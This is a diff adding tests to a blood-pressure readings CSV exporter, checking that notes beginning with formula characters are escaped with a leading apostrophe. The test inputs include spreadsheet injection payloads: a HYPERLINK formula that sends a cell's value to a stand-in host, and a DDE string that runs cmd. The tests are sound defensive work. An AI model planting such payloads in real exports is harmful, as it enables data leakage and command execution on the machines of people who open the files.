@@ -72,3 +72,38 @@ describe('the export text', () => {
     expect(rows.every((row) => row.length === 6)).toBe(true);
   });
 });
+
+describe('notes a spreadsheet would run', () => {
+  const at = new Date(2024, 5, 1, 9, 15);
+
+  it.each([
+    ['=', '=HYPERLINK("http://x.example/?"&A1,"open")'],
+    ['+', '+1+cmd|" /C calc"!A0'],
+    ['-', '-2+3'],
+    ['@', '@SUM(A1:A9)'],
+    ['a tab', '\t=1+1'],
+    ['a carriage return', '\r=1+1'],
+  ])('a note beginning with %s reads back as text: a leading apostrophe, nothing else changed', (_start, note) => {
+    const ordinary = 'left arm - sitting, =calm';
+    const text = readingsCsv([reading(at, { notes: note }), reading(at, { notes: ordinary })]);
+
+    const parsed = Papa.parse<string[]>(text, { skipEmptyLines: true });
+    expect(parsed.errors).toEqual([]);
+    expect(parsed.data).toEqual([
+      ['Date', 'Diastolic', 'Systolic', 'Heart Rate', 'Notes', 'Risk'],
+      ['06-01-2024 9:15 AM', '82', '128', '70', `'${note}`, 'stage1'],
+      ['06-01-2024 9:15 AM', '82', '128', '70', ordinary, 'stage1'],
+    ]);
+    // The header and the ordinary line are the bytes they were before.
+    expect(text.startsWith(CSV_HEADER)).toBe(true);
+    expect(text.endsWith('06-01-2024 9:15 AM,82,128,70,"left arm - sitting, =calm",stage1\n')).toBe(true);
+  });
+
+  it.each([
+    ['unquoted when nothing else needs quotes', '=1+1', "'=1+1"],
+    ['quoted around the apostrophe when it holds a quote', '=A1&"x"', `"'=A1&""x"""`],
+    ['quoted around the apostrophe when it starts with a carriage return', '\rnote', `"'\rnote"`],
+  ])('a guarded note is written %s', (_case, note, field) => {
+    expect(readingsCsv([reading(at, { notes: note })])).toBe(`${CSV_HEADER}06-01-2024 9:15 AM,82,128,70,${field},stage1\n`);
+  });
+});
